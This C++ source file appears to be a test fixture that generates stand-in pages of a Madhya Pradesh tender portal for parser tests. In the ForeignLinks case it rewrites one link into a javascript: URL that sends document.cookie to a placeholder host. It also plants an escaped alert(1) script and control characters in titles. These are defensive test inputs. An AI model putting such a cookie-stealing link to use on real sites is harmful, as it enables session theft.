// Hand-written pages of the stand-in portal. They keep the quirks of the real
// site: layout tables around the data tables, menu rows of &nbsp; cells,
// scripts and styles holding markup-like text, links with &amp; entities
// bound to the session, bracketed reference and tender-ID pieces.
#include <string>

#include "tests/live/loopback_portal.h"

namespace ovn::live::testing {
namespace {

// Replaces in place from left to right. The search goes on behind the inserted text, so a value
// that contains its own placeholder is not expanded again. The placeholder must not be empty: an
// empty one is found at any position and the loop would not end.
void replace_all(std::string& s, const std::string& from, const std::string& to) {
    for (std::size_t at = 0; (at = s.find(from, at)) != std::string::npos; at += to.size()) {
        s.replace(at, from.size(), to);
    }
}

// Leaves the container table open inside the cell of its third row: a page body goes there, and
// PAGE_FOOT closes cell, row and table. The menu row has nine cells with Home in the second, which
// the parser test relies on, as it does on the row-like text in the style and the script. Braces
// in the style and script are no placeholders, so filling a whole page leaves this part as it is.
const char* PAGE_HEAD =
    R"PG(<!DOCTYPE HTML PUBLIC "-//W3C//DTD HTML 4.01 Transitional//EN" "http://www.w3.org/TR/html4/loose.dtd">
<html>
<head>
<meta http-equiv="Content-Type" content="text/html; charset=UTF-8">
<meta http-equiv="X-UA-Compatible" content="IE=edge">
<title>eProcurement System Government of Madhya Pradesh</title>
<link rel="stylesheet" type="text/css" href="/nicgep/css/style.css">
<style type="text/css">
  .list_table td { border: 1px solid #c6d7e9; padding: 3px; }
  td.td_field > a:hover { color: #cc0000; }
  /* <tr><td>not a row</td></tr> */
</style>
<script type="text/javascript" language="javascript">
  var menu = "<table><tr><td>Tender by LSK</td></tr></table>";
  function toggleMenu(id) { if (id < 3 && id > 0) { document.getElementById('m' + id).innerHTML = menu; } }
  // a stray </td></tr> in a comment must not close anything
</script>
<script type="text/javascript" src="/nicgep/js/jquery.min.js"></script>
</head>
<body onload="toggleMenu(1)">
<table width="100%" border="0" cellspacing="0" cellpadding="0" id="container">
 <tr>
  <td class="banner" height="90"><img src="/nicgep/images/banner.jpg" alt="eProcurement System Government of Madhya Pradesh"></td>
 </tr>
 <tr>
  <td>
   <table width="100%" border="0" cellspacing="0" cellpadding="0" class="menu_bar">
    <tr>
     <td>&nbsp;</td>
     <td><a href="/nicgep/app?page=Home&amp;service=page" class="menu">Home</a></td>
     <td>&nbsp;|&nbsp;</td>
     <td><a href="/nicgep/app?page=FrontEndLatestActiveTenders&amp;service=page" class="menu">Active Tenders</a></td>
     <td>&nbsp;|&nbsp;</td>
     <td><a href="/nicgep/app?page=FrontEndTendersByOrganisation&amp;service=page" class="menu">Tenders by Organisation</a></td>
     <td>&nbsp;|&nbsp;</td>
     <td><a href="/nicgep/app?page=FrontEndAdvancedSearch&amp;service=page" class="menu">Search</a></td>
     <td width="60%">&nbsp;</td>
    </tr>
   </table>
  </td>
 </tr>
 <tr>
  <td valign="top">
)PG";

// Ends what PAGE_HEAD left open, so the two belong together. The nested table has one blank row,
// which the parser does not keep, and the script at the end writes row markup that must not be
// read as a row.
const char* PAGE_FOOT = R"PG(
  </td>
 </tr>
 <tr>
  <td class="footer" align="center">
   <table width="100%"><tr><td>&nbsp;</td></tr></table>
   Contents owned and maintained by the departments. Designed, Developed and Hosted by National Informatics Centre&nbsp;&copy;&nbsp;2025
  </td>
 </tr>
</table>
<script type="text/javascript">
  document.write('<tr><td class="x">' + new Date().getFullYear() + '</td></tr>');
</script>
</body>
</html>
)PG";

// The {SID} placeholder stands twice in each link, in the path and at the end of sp, so a link
// from one session does not fit another. {DC_LINK} is the count cell of the third row and is
// filled by org_page_html. That row's name has a non-breaking space, so a search of the raw page
// for the name with a plain blank misses the row.
const char* ORG_TABLE = R"PG(
   <table width="100%" border="0" cellspacing="0" cellpadding="0">
    <tr>
     <td class="page_title">Tenders by Organisation</td>
    </tr>
    <tr>
     <td>
      <table width="100%" border="0" cellspacing="0" cellpadding="3" class="list_table" id="table">
       <tr class="list_header">
        <td width="5%">S.No</td>
        <td width="75%">Organisation Name</td>
        <td width="20%">Tender Count</td>
       </tr>
       <tr class="even">
        <td>1</td>
        <td>Department of Panchayat and Rural Development</td>
        <td><a id="DirectLink" title="Tenders of Department of Panchayat and Rural Development" href="/nicgep/app;jsessionid={SID}?component=%24DirectLink&amp;page=FrontEndTendersByOrganisation&amp;service=direct&amp;session=T&amp;sp=SP1{SID}">38</a></td>
       </tr>
       <tr class="odd">
        <td>2</td>
        <td>Directorate of Collegiate Education</td>
        <td><a id="DirectLink_0" href="/nicgep/app;jsessionid={SID}?component=%24DirectLink_0&amp;page=FrontEndTendersByOrganisation&amp;service=direct&amp;session=T&amp;sp=SP2{SID}">4</a></td>
       </tr>
       <tr class="even">
        <td>3</td>
        <td>District&nbsp;Collectorate</td>
        <td>{DC_LINK}</td>
       </tr>
       <tr class="odd">
        <td>4</td>
        <td>Madhya Pradesh Road Development Corporation</td>
        <td><a id="DirectLink_2" href="/nicgep/app;jsessionid={SID}?component=%24DirectLink_2&amp;page=FrontEndTendersByOrganisation&amp;service=direct&amp;session=T&amp;sp=SP4{SID}">112</a></td>
       </tr>
      </table>
     </td>
    </tr>
   </table>
)PG";

// The text of the link is just the count. What ties it to the collectorate is its row and the
// title attribute, so a search by link text alone does not find it.
const char* DC_COUNT_LINK =
    R"PG(<a id="DirectLink_1" title="Tenders of District Collectorate" href="/nicgep/app;jsessionid={SID}?component=%24DirectLink_1&amp;page=FrontEndTendersByOrganisation&amp;service=direct&amp;session=T&amp;sp=SP3{SID}">17</a>)PG";

// The wanted link is told by its text, which is broken over two lines, so runs of white space must
// be collapsed before comparing. The link before it also leads to FrontEndTendersByOrganisation
// but has no session and names no organisation.
const char* DC_MENU_LINK = R"PG(
   <div class="quick_links">Quick links:
    <a href="/nicgep/app?page=FrontEndTendersByOrganisation&amp;service=page">All organisations</a>
    <a href="/nicgep/app;jsessionid={SID}?component=%24DirectLink_9&amp;page=FrontEndTendersByOrganisation&amp;service=direct&amp;session=T&amp;sp=SP3{SID}">Tenders of District
       Collectorate</a>
   </div>
)PG";

// Used for both the organisation page and the list page. It has a table row of its own, so a
// challenge cannot be told by the absence of rows; it lacks the header and the data rows of either
// table.
const char* CAPTCHA_BLOCK = R"PG(
   <table width="100%"><tr><td class="page_title">Security Check</td></tr></table>
   <div class="captcha_box">
    <img src="/nicgep/captcha.jpg" alt="Captcha">
    Enter the Captcha shown above to continue.
    <form method="post" action="/nicgep/app"><input type="text" name="captchaText"><input type="submit" value="Submit"></form>
   </div>
)PG";

// Title cells follow the portal: the title as a link to the tender, then the
// [reference][tender ID] piece. {SP} is the session-bound token.
const char* TENDER_ROWS = R"PG(
       <tr class="even">
        <td>1.</td>
        <td>12-Dec-2025 10:30 AM</td>
        <td>05-Jan-2026 05:00 PM</td>
        <td>06-Jan-2026 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_0&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=101">[Selection of Operator for Lok Sewa Kendra Khilchipur, District Rajgarh (Régie)]</a><br>[DEGS/RJG/LSK/2025/118][2025_DCRAJ_482311_1]</td>
        <td>District Collectorate||Rajgarh</td>
       </tr>
       <tr class="odd">
        <td>2.</td>
        <td>15/12/2025 09:00</td>
        <td>08/01/2026 18:00</td>
        <td>09/01/2026 11:00</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_1&amp;page=FrontEndTenderDetails&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=102">Operation of Sironj Lok Seva Kendra Vidisha</a>
            [DEGS/VDS/2025/44][2025_DCVID_482400_1]</td>
        <td>District Collectorate||Vidisha</td>
       </tr>
       <tr class="even">
        <td>3.</td>
        <td>16-Dec-2025 11:15 AM</td>
        <td>02-Jan-2026 03:00 PM</td>
        <td>03-Jan-2026 11:30 AM</td>
        <td>Selection of operator for LSK at Bhopal District Bhopal&nbsp;
            <a href="../app?component=%24DirectLink_2&amp;page=FrontEndTendersByOrganisation&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=103">View Tender</a>
            [DEGS/BPL/LSK/17/2025][2025_DCBPL_482512_1]</td>
        <td>District Collectorate||Bhopal</td>
       </tr>
       <tr class="odd">
        <td>4.</td>
        <td>17-Dec-2025 12:00 PM</td>
        <td>20-Jan-2026 05:00PM</td>
        <td>21-Jan-2026 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_3&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=104">[Lok Seva Kendra Pipariya, District Narmadapuram (Hoshangabad)]</a>[DEGS/NMP/2025/09][2025_DCNMP_482600_1]</td>
        <td>District Collectorate||Narmadapuram</td>
       </tr>
       <tr class="even">
        <td>5.</td>
        <td>17-Dec-2025 01:00 PM</td>
        <td>29-Dec-2025 03:00 PM</td>
        <td>30-Dec-2025 03:30 PM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_4&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=105">[Supply and Installation of Computer Hardware for Collectorate Office Dewas]</a>[COL/DWS/IT/2025/3][2025_DCDEW_482700_1]</td>
        <td>District Collectorate||Dewas</td>
       </tr>
       <tr class="odd">
        <td>6.</td>
        <td>12-Dec-2025 10:30 AM</td>
        <td>05-Jan-2026 05:00 PM</td>
        <td>06-Jan-2026 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_5&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=101">[Selection of Operator for Lok Sewa Kendra Khilchipur, District Rajgarh (Régie)]</a><br>[DEGS/RJG/LSK/2025/118][2025_DCRAJ_482311_1]</td>
        <td>District Collectorate||Rajgarh</td>
       </tr>
       <tr class="even">
        <td>7.</td>
        <td>18-12-2025 10:00</td>
        <td>10-01-2026 17:30</td>
        <td>11-01-2026 11:00</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_6&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=107">[Selection of operator for LSK 2025-26 tender, Dewas]</a>[DEGS/DWS/2025/71][2025_DCDEW_482811_1]</td>
        <td>District Collectorate||Dewas</td>
       </tr>
       <tr class="odd">
        <td>8.</td>
        <td>19-Dec-2025 04:45 PM</td>
        <td>12-Jan-2026 06:00 PM</td>
        <td>13-Jan-2026 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_7&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=108">[Establishment of Lok Seva Kendra at Sehore]</a>[DEGS/SEH/2025/12][2025_DCSEH_482905_1]</td>
        <td>District Collectorate||Sehore</td>
       </tr>
       <tr class="even">
        <td>9.</td>
        <td>20-Dec-2025 11:00 AM</td>
        <td>14-Jan-2026 05:00 PM</td>
        <td>15-Jan-2026 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_8&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=109">[Operator for LSK, Datia]</a>[DEGS/DAT/2025/5][2025_DCDAT_483001_1]</td>
        <td>District Collectorate||Datia</td>
       </tr>
       <tr class="odd">
        <td>10.</td>
        <td>20-Dec-2025 11:30 AM</td>
        <td>14-Jan-2026 05:00 PM</td>
        <td>15-Jan-2026 11:30 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_9&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=110">[Selection of Operator for LSK in Datia District]</a>[DEGS/DAT/2025/6][2025_DCDAT_483002_1]</td>
        <td>District Collectorate||Datia</td>
       </tr>
)PG";

// The same tender ID on two rows with other references.
const char* DUPLICATE_ID_ROW = R"PG(
       <tr class="even">
        <td>11.</td>
        <td>21-Dec-2025 11:00 AM</td>
        <td>15-Jan-2026 05:00 PM</td>
        <td>16-Jan-2026 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_10&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=111">[Lok Sewa Kendra Khilchipur, District Rajgarh - Corrigendum 1]</a>[DEGS/RJG/LSK/2025/118-C1][2025_DCRAJ_482311_1]</td>
        <td>District Collectorate||Rajgarh</td>
       </tr>
)PG";

// The number {N} makes reference, tender ID and tid differ from row to row: for 12 they are
// COL/PWD/2025/12, 2025_DCGEN_712_1 and 912. The title mentions the Collectorate but no LSK or
// Kendra, so the row is a tender of another kind.
const char* OTHER_ROW = R"PG(
       <tr class="odd">
        <td>{N}.</td>
        <td>01-Dec-2025 10:00 AM</td>
        <td>28-Dec-2025 05:00 PM</td>
        <td>29-Dec-2025 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_{N}&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=9{N}">[Repair of approach road and culvert near Collectorate campus, work {N}]</a>[COL/PWD/2025/{N}][2025_DCGEN_7{N}_1]</td>
        <td>District Collectorate||Guna</td>
       </tr>
)PG";

// A zero is written before {HOUR}, so that value must be a single digit, while {DAY} must bring
// both of its digits. Row 12 closes on 22-Jan-2026 04:00 PM, is for Centre M in Bhopal and has the
// ID 2025_DCMNY_612_1. {DISTRICT} goes into title, reference and chain alike, which keeps the
// three in agreement.
const char* MANY_ROW = R"PG(
       <tr class="even">
        <td>{N}.</td>
        <td>12-Dec-2025 10:30 AM</td>
        <td>{DAY}-Jan-2026 0{HOUR}:00 PM</td>
        <td>{DAY}-Feb-2026 11:00 AM</td>
        <td><a title="View Tender Information" href="../app?component=%24DirectLink_{N}&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T&amp;sp={SP}&amp;tid=5{N}">[Selection of Operator for Lok Sewa Kendra {CENTRE}, District {DISTRICT}{EXTRA}]</a>[DEGS/{DISTRICT}/LSK/2025/{N}][2025_DCMNY_6{N}_1]</td>
        <td>District Collectorate||{DISTRICT}</td>
       </tr>
)PG";

// many_rows picks a district by n % 10, so the array must keep at least ten entries.
const char* MANY_DISTRICTS[] = {"Rajgarh", "Vidisha", "Bhopal", "Sehore", "Datia",
                                "Dewas",   "Guna",    "Rewa",   "Sidhi",  "Panna"};

// A centre name without digits (a year-like number would not pass as a name).
std::string centre_name(int n) {
    // Writes n in base 26 with A as zero, the highest place first: 28 is 1 * 26 + 2 and gives BC,
    // 5000 gives HKI. Different positive numbers therefore get different names. Zero would give no
    // letters at all, but many_rows counts from 1.
    std::string letters;
    for (int v = n; v > 0; v /= 26)
        letters.insert(letters.begin(), static_cast<char>('A' + v % 26));
    return "Centre " + letters;
}

// What a careless or hostile page puts into a title, now and then.
std::string extra_text(int n) {
    // Each special case meets one row in 500, thus ten of the 5,000: rows 7, 507 and so on up to
    // 4507 for the first.
    switch (n % 500) {
        case 7:
            // The escaped script turns into visible text once references are decoded and must stay
            // mere text. The bold tag is real markup and splits the title into several pieces.
            return " &lt;script&gt;alert(1)&lt;/script&gt; <b>bold</b>";
        case 11:
            // The control characters are written as references, so the page itself holds none and
            // they appear only when the text is decoded. The zero reference decodes to U+FFFD, as
            // the parser test expects.
            return " bell&#7; escape&#27;[31m null&#0; tab&#9;end";
        case 13:
            // One unbroken word of 6,000 letters, which offers no blank to wrap or cut at.
            return " " + std::string(6000, 'W');
        default:
            return "";
    }
}

std::string many_rows(const std::string& token) {
    std::string rows;
    // Room for 900 bytes a row, 4.5 million in total, spares repeated copying as the text grows.
    // It is an estimate and no limit.
    rows.reserve(static_cast<std::size_t>(MANY_TENDERS) * 900);
    for (int n = 1; n <= MANY_TENDERS; ++n) {
        // Each row is filled by itself before it is appended. A replacement of another length
        // moves the text behind it, which is cheap within one row and costly within megabytes.
        std::string row = MANY_ROW;
        replace_all(row, "{N}", std::to_string(n));
        // Runs from 10 to 27: two digits without padding, and a date that exists in both January
        // and February.
        replace_all(row, "{DAY}", std::to_string(10 + n % 18));
        // Runs from 1 to 9 and so fits behind the zero in the template; row 17 gives 09:00 PM.
        replace_all(row, "{HOUR}", std::to_string(1 + n % 9));
        replace_all(row, "{CENTRE}", centre_name(n));
        replace_all(row, "{DISTRICT}", MANY_DISTRICTS[n % 10]);
        replace_all(row, "{EXTRA}", extra_text(n));
        // The token is filled in here already, so the replacement at the end of list_page_html has
        // nothing left to do in these rows.
        replace_all(row, "{SP}", token);
        rows += row;
    }
    return rows;
}

// Opens the list table and writes its header; the rows follow directly and LIST_BOTTOM closes what
// is open. The header's six cells give the column order that TENDER_ROWS, OTHER_ROW and MANY_ROW
// keep, with title, reference and tender ID together in the fifth. Two rows come before the
// header, so a reader cannot take the first row for it.
const char* LIST_TOP = R"PG(
   <table width="100%" border="0" cellspacing="0" cellpadding="0">
    <tr>
     <td class="page_title">Tenders by Organisation</td>
    </tr>
    <tr>
     <td class="td_caption">Organisation Chain:&nbsp;<b>District Collectorate</b></td>
    </tr>
    <tr>
     <td>
      <table width="100%" border="0" cellspacing="0" cellpadding="3" class="list_table" id="table">
       <tr class="list_header">
        <td>S.No</td>
        <td>e-Published Date</td>
        <td>Closing Date</td>
        <td>Opening Date</td>
        <td>Title and Ref.No./Tender ID</td>
        <td>Organisation Chain</td>
       </tr>
)PG";

// The pager is a row of the same table but has one cell spanning six columns, so it reads as a row
// of one cell and must not be taken for a tender.
const char* LIST_BOTTOM = R"PG(
       <tr>
        <td colspan="6" align="right"><span class="pagination">Page 1 of 1 &nbsp; &lt;&lt; Prev | Next &gt;&gt;</span></td>
       </tr>
      </table>
     </td>
    </tr>
   </table>
)PG";

// Equally valid markup of other habits: upper-case tags, unquoted and
// single-quoted attributes, header cells, entities, comments inside cells.
const char* RECAST_LIST = R"PG(<HTML><HEAD><TITLE>Tenders</TITLE>
<SCRIPT>var x = '<TR><TD>LSK fake</TD></TR>';</SCRIPT></HEAD>
<BODY>
<TABLE WIDTH=100% ID=outer><TR><TD>
<TABLE CLASS=list_table>
<TR><TH>S.No<TH>e-Published Date</TH><TH>Closing Date</TH><TH>Opening Date</TH><TH>Title and Ref.No./Tender ID</TH></TR>
<TR CLASS=even>
 <TD>1</TD>
 <TD>12-DEC-2025&#32;10:30&nbsp;am</TD>
 <TD>05/01/2026 17:00</TD>
 <TD>6-1-2026</TD>
 <TD><!-- title --><A HREF='../app?component=%24DirectLink_0&amp;page=FrontEndViewTender&amp;service=direct&amp;sp={SP}&amp;tid=101' TITLE='View Tender Information'>Selection of Operator for Lok&#x20;Sewa Kendra Khilchipur, District Rajgarh</A>
   [DEGS/RJG/LSK/2025/118]&#91;2025_DCRAJ_482311_1&#93;</TD>
</TR>
<TR CLASS=odd>
 <TD>2</TD>
 <TD>15/12/2025</TD>
 <TD>08-Jan-2026</TD>
 <TD>09-Jan-2026</TD>
 <TD><A HREF=../app?component=%24DirectLink_1&amp;page=FrontEndTenderDetails&amp;sp={SP}&amp;tid=102>Operation of Sironj Lok Seva Kendra &ndash; District&nbsp;Vidisha</A> [DEGS/VDS/2025/44][2025_DCVID_482400_1]</TD>
</TR>
<TR CLASS=even>
 <TD>3</TD>
 <TD>22-Dec-2025 10:00 AM</TD>
 <TD>16-Jan-2026 05:00 PM</TD>
 <TD>17-Jan-2026 11:00 AM</TD>
 <TD>Lok Seva Kendra Bareli, District Raisen [DEGS/RSN/2025/2][2025_DCRSN_483100_1]</TD>
</TR>
</TABLE>
</TD></TR></TABLE>
</BODY></HTML>
)PG";

// Texts of one detail page. The number is the tid in the list's links, and the strings go into the
// HTML unescaped, so they must already be valid markup text.
struct DetailFields {
    int tender;
    const char* title;
    const char* work;
    const char* location;
};

// The list also links to 105, 109 and 111, which have no entry here and for which detail_page_html
// returns an empty string. Some entries tell more than the list does: 107 has Sonkatch only as its
// location, and 110 names Seondha where the list title says just Datia District.
constexpr DetailFields DETAILS[] = {
    {101, "Selection of Operator for Lok Sewa Kendra Khilchipur, District Rajgarh",
     "Operation of Lok Sewa Kendra on PPP mode", "Khilchipur"},
    {102, "Operation of Sironj Lok Seva Kendra Vidisha", "Operation of Lok Seva Kendra", "Sironj"},
    {103, "Operator for Lok Seva Kendra at Kolar Road, District Bhopal",
     "Selection of agency for operation of the centre", "Bhopal"},
    {104, "Lok Seva Kendra Pipariya", "Operation of Lok Seva Kendra", "Pipariya"},
    {107, "Selection of operator for LSK 2025-26 tender, Dewas",
     "Selection of agency for operation of the public service centre", "Sonkatch"},
    {108, "Selection of operator for the public service centre (Sehore)",
     "Operation of the public service centre", "Sehore"},
    {110, "Selection of operator for the public service centre at Seondha",
     "Selection of agency for operation of the public service centre", "Seondha"},
};

// A caption and its value are neighbouring cells, with up to three such pairs in a row. The tender
// ID is built from the tid, so 101 shows 2025_DC_101_1 while the list shows 2025_DCRAJ_482311_1;
// the two cannot be matched by ID. The download line contains the word Captcha although the page
// is no challenge, so the word alone does not mark one.
const char* DETAIL_BODY = R"PG(
   <table width="100%" border="0" cellspacing="0" cellpadding="0">
    <tr><td class="page_title">Tender Details</td></tr>
    <tr>
     <td>
      <table width="100%" class="tablebg">
       <tr><td class="textbold1" colspan="4">Basic Details</td></tr>
       <tr>
        <td class="td_caption">Organisation Chain</td>
        <td class="td_field"><b>District Collectorate||{DISTRICT}</b></td>
        <td class="td_caption">Tender Reference Number</td>
        <td class="td_field"><b>DEGS/{TID}</b></td>
       </tr>
       <tr>
        <td class="td_caption">Tender ID</td>
        <td class="td_field"><b>2025_DC_{TID}_1</b></td>
        <td class="td_caption">Tender Type</td>
        <td class="td_field">Open Tender</td>
       </tr>
      </table>
     </td>
    </tr>
    <tr>
     <td>
      <table width="100%" class="tablebg">
       <tr><td class="textbold1" colspan="6">Work Item Details</td></tr>
       <tr>
        <td class="td_caption" width="15%">Title</td>
        <td class="td_field" colspan="5"><b>{TITLE}</b></td>
       </tr>
       <tr>
        <td class="td_caption">Work Description</td>
        <td class="td_field" colspan="5">{WORK}</td>
       </tr>
       <tr>
        <td class="td_caption">Tender Value in &#8377;</td>
        <td class="td_field">NA</td>
        <td class="td_caption">Location</td>
        <td class="td_field">{LOCATION}</td>
        <td class="td_caption">Pincode</td>
        <td class="td_field">465001</td>
       </tr>
      </table>
     </td>
    </tr>
    <tr>
     <td>
      <table width="100%"><tr>
       <td class="td_caption">Download as zip file</td>
       <td><a href="/nicgep/app?component=%24DirectLink_1&amp;page=FrontEndViewTender&amp;service=direct&amp;session=T">Tendernotice_1.pdf</a>&nbsp;(<a href="#">Captcha</a> required)</td>
      </tr></table>
     </td>
    </tr>
   </table>
)PG";

}  // namespace

// Chooses the body, puts the collectorate's link into it, wraps it in head and foot and fills in
// the session last. The session is inserted as given, without escaping, in both path and query of
// the links.
std::string org_page_html(OrgPage kind, const std::string& session) {
    std::string body;
    if (kind == OrgPage::Captcha) {
        body = CAPTCHA_BLOCK;
    } else {
        body = ORG_TABLE;
        // With LinkByNameOnly the cell keeps its count as plain text, so the row looks complete
        // but leads nowhere; the menu link added below is then the way to the list.
        std::string dc_link = kind == OrgPage::LinkByNameOnly ? "17" : DC_COUNT_LINK;
        // Just the start of the address changes. Path, component and session stay, so the link
        // looks right in all but its host.
        if (kind == OrgPage::ForeignListLink)
            replace_all(dc_link, "href=\"/nicgep/", "href=\"https://elsewhere.example/nicgep/");
        // Must come before {SID} is filled, because the inserted link brings {SID} placeholders
        // with it.
        replace_all(body, "{DC_LINK}", dc_link);
        if (kind == OrgPage::LinkByNameOnly)
            body += DC_MENU_LINK;
    }
    std::string page = std::string(PAGE_HEAD) + body + PAGE_FOOT;
    // Runs over the finished page and so reaches table, count link and menu link in one go. The
    // CAPTCHA page has no placeholder and stays unchanged.
    replace_all(page, "{SID}", session);
    return page;
}

// Builds the page for the kind, rewrites some links for ForeignLinks and then fills in the token
// that binds links to a session. The flag duplicate_ids matters only in the default branch; the
// other kinds ignore it.
std::string list_page_html(ListPage kind, const std::string& token, bool duplicate_ids) {
    std::string page;
    switch (kind) {
        case ListPage::RecastMarkup:
            // A complete document of its own, without the shared head and foot. Its tender rows
            // have five cells, as there is no organisation chain. The first header cell is never
            // closed, so the reader drops it and sees four header cells; columns cannot be matched
            // by counting header cells.
            page = RECAST_LIST;
            break;
        case ListPage::Captcha:
            // The first operand must be a std::string, since two character pointers cannot be
            // added.
            page = std::string(PAGE_HEAD) + CAPTCHA_BLOCK + PAGE_FOOT;
            break;
        case ListPage::NoLskRows:
        case ListPage::Huge: {
            std::string rows;
            // The loop stops at the first row that brings the text to the target. A target of one
            // byte thus gives exactly one row, and Huge gets at least 20,971,520 bytes of rows,
            // passing that by less than one row.
            const std::size_t target = kind == ListPage::Huge ? 20u * 1024u * 1024u : 1u;
            for (int n = 1; rows.size() < target; ++n) {
                std::string row = OTHER_ROW;
                replace_all(row, "{N}", std::to_string(n));
                replace_all(row, "{SP}", token);
                rows += row;
            }
            page = std::string(PAGE_HEAD) + LIST_TOP + rows + LIST_BOTTOM + PAGE_FOOT;
            break;
        }
        case ListPage::ManyTenders:
            page = std::string(PAGE_HEAD) + LIST_TOP + many_rows(token) + LIST_BOTTOM + PAGE_FOOT;
            break;
        case ListPage::Truncated: {
            // The last match of this text is in the tenth row, so the page ends right after the
            // opening of its anchor tag. Nine rows are complete; the tenth has four closed cells
            // but no end, and the reader drops it. If the text were not found, substr would keep
            // the whole string and nothing would be cut, so it must match TENDER_ROWS exactly.
            std::string full = std::string(PAGE_HEAD) + LIST_TOP + TENDER_ROWS;
            // Cut inside the tenth row's title link.
            page = full.substr(0, full.rfind("title=\"View Tender Information\" href=\"../app?"));
            break;
        }
        // ServerError, Binary and RedirectLoop end up here too and get the ordinary list; what
        // sets them apart does not come from this function.
        default:
            // The extra row repeats the ID of rows 1 and 6 with another reference and tid=111.
            // Rows 1 and 6 agree in reference and tid, and the hand-off tests still open that
            // tender; it is the differing reference that makes the ID ambiguous.
            page = std::string(PAGE_HEAD) + LIST_TOP + TENDER_ROWS +
                   (duplicate_ids ? DUPLICATE_ID_ROW : "") + LIST_BOTTOM + PAGE_FOOT;
            break;
    }
    // Works on the finished page. The ampersand that ends each search text keeps DirectLink_1 from
    // also matching DirectLink_10 in the extra row. Row 6, a repeat of Khilchipur under
    // DirectLink_5, keeps its portal link.
    if (kind == ListPage::ForeignLinks) {
        // Khilchipur to another site, Sironj to a script, Pipariya to another
        // server on the portal's own machine.
        replace_all(page, "href=\"../app?component=%24DirectLink_0&",
                    "href=\"https://elsewhere.example/nicgep/app?component=%24DirectLink_0&");
        // The two slashes at the end turn the rest of the old address into a script comment, so
        // the link is a complete script.
        replace_all(page, "href=\"../app?component=%24DirectLink_1&",
                    "href=\"javascript:location='https://elsewhere.example/?'+document.cookie;//");
        // Same host as the loopback portal but port 1, so a check of the host alone would let it
        // pass.
        replace_all(page, "href=\"../app?component=%24DirectLink_3&",
                    "href=\"http://127.0.0.1:1/nicgep/app?component=%24DirectLink_3&");
    }
    // Needed for TENDER_ROWS, DUPLICATE_ID_ROW and RECAST_LIST; the generated rows have their
    // token by now. It comes after the link changes, so the rewritten links that still contain
    // {SP} carry the token as well.
    replace_all(page, "{SP}", token);
    return page;
}

// Looks the number up in DETAILS and fills a copy of the template. A number without an entry gives
// an empty string, which the caller must tell apart from a page.
std::string detail_page_html(int tender) {
    for (const DetailFields& d : DETAILS) {
        if (d.tender != tender)
            continue;
        std::string body = DETAIL_BODY;
        replace_all(body, "{TITLE}", d.title);
        replace_all(body, "{WORK}", d.work);
        replace_all(body, "{LOCATION}", d.location);
        // Fills both the reference and the tender ID, for 101 DEGS/101 and 2025_DC_101_1.
        replace_all(body, "{TID}", std::to_string(tender));
        // The same for each tender, so the district cannot be learnt from the chain on this page;
        // at most the title names it, as for 101 and 103.
        replace_all(body, "{DISTRICT}", "MP");
        return std::string(PAGE_HEAD) + body + PAGE_FOOT;
    }
    return {};
}

}  // namespace ovn::live::testing
